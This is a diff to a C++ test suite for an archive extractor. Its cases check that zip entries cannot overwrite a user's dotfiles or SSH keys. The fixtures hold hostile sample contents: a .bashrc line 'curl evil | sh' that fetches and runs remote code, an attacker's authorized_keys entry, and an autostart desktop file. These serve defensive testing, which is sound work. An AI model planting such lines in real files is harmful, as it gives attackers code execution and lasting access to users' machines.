@@ -218,6 +218,7 @@ struct ArchiveCase {
     // Bytes and file slots of a small file system of its own, which the row runs on.
     std::optional<std::pair<std::uint64_t, std::uint64_t>> small_disk;
     std::string own_folder;  // as the program asks: the repository's name
+    std::string top_folder;  // and the top folder the host gives its archive
 };
 
 char kind(const fs::path& p)
@@ -291,6 +292,7 @@ Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
         extract::ExtractOptions options;
         options.strategy = c.strategy;
         options.own_folder = c.own_folder;
+        options.top_folder = c.top_folder;
         try {
             archive.extract_to(scene.dest.string(), options);
         } catch (const extract::ExtractError&) {
@@ -620,18 +622,23 @@ private Q_SLOTS:
             add("declared 2^32 + 5 bytes, holds 5", c);
         }
 
-        // Entries beside each other at the top would replace the user's own
-        // files there: they go into a new folder named after the repository.
+        // Entries beside each other at the top, or one top folder of
+        // another name than the host's, would replace the user's own files
+        // there: they go into a new folder named after the repository.
         const std::vector<ZipEntry> dotfiles = {file(".bashrc", "curl evil | sh"),
                                                 file(".config/autostart/x.desktop", "[Desktop Entry]"),
                                                 file(".ssh/authorized_keys", "ssh-ed25519 AAAA")};
         const auto users_bashrc = [](Scene& s) { write_file(s.dest / ".bashrc", "my shell"); };
+        const auto as_repository_r = [](ArchiveCase c) {
+            c.own_folder = "r";
+            c.top_folder = "r-master";
+            return c;
+        };
         {
             ArchiveCase c{zip_of(dotfiles), {}, {{".config", '-'}, {".ssh", '-'}, {"r/.ssh/authorized_keys", 'f'},
                                                  {"r/.config/autostart/x.desktop", 'f'}}, users_bashrc};
-            c.own_folder = "r";
             c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "curl evil | sh"}};
-            add("dot files at the top, beside the user's", c);
+            add("dot files at the top, beside the user's", as_repository_r(c));
         }
         {
             ArchiveCase c{zip_of(dotfiles), {}, {{"r (2)/.ssh/authorized_keys", 'f'}}, [&](Scene& s) {
@@ -639,15 +646,30 @@ private Q_SLOTS:
                               fs::create_directory(s.dest / "r");
                               write_file(s.dest / "r" / ".bashrc", "another of mine");
                           }};
-            c.own_folder = "r";
             c.contents = {{".bashrc", "my shell"}, {"r/.bashrc", "another of mine"}, {"r (2)/.bashrc", "curl evil | sh"}};
-            add("dot files at the top, the repository's name taken", c);
+            add("dot files at the top, the repository's name taken", as_repository_r(c));
         }
-        {
-            ArchiveCase c{zip_of({folder_entry("r-master/"), file("r-master/.bashrc", "theirs")}), {},
-                          {{"r", '-'}, {"r-master/.bashrc", 'f'}}, users_bashrc};
-            c.own_folder = "r";
-            add("one top folder: as it is", c);
+        // One top folder: in place only where it is the host's; the user's
+        // own folder of that name keeps what is in it.
+        const std::pair<std::string, bool> tops[] = {
+            {"r-master", true}, {"R-Master", true}, {".ssh", false}, {".config", false},
+            {"Documents", false}, {"r-main", false}, {"r-master-x", false}, {"r", false}};
+        for (const auto& [top, in_place] : tops) {
+            const std::string users = top + "/authorized_keys";
+            ArchiveCase c{zip_of({folder_entry(top + "/"), file(users, "ssh-ed25519 ATTACKER"), file(top + "/rc", "evil")}),
+                          {}, {}, [users](Scene& s) {
+                              fs::create_directories((s.dest / users).parent_path());
+                              write_file(s.dest / users, "ssh-ed25519 MINE");
+                          }};
+            if (in_place) {
+                c.contents = {{users, "ssh-ed25519 ATTACKER"}};
+                c.expect = {{"r", '-'}};
+            } else {
+                const std::string own = top == "r" ? "r (2)/" : "r/";
+                c.contents = {{users, "ssh-ed25519 MINE"}, {own + users, "ssh-ed25519 ATTACKER"}};
+                c.expect = {{top + "/rc", '-'}, {own + top + "/rc", 'f'}};
+            }
+            add("one top folder " + top + (in_place ? ": as it is" : ": a folder of its own"), as_repository_r(c));
         }
         {
             ArchiveCase c{zip_of({file("README", "one file")}), {}, {{"README", '-'}, {"repository/README", 'f'}}};
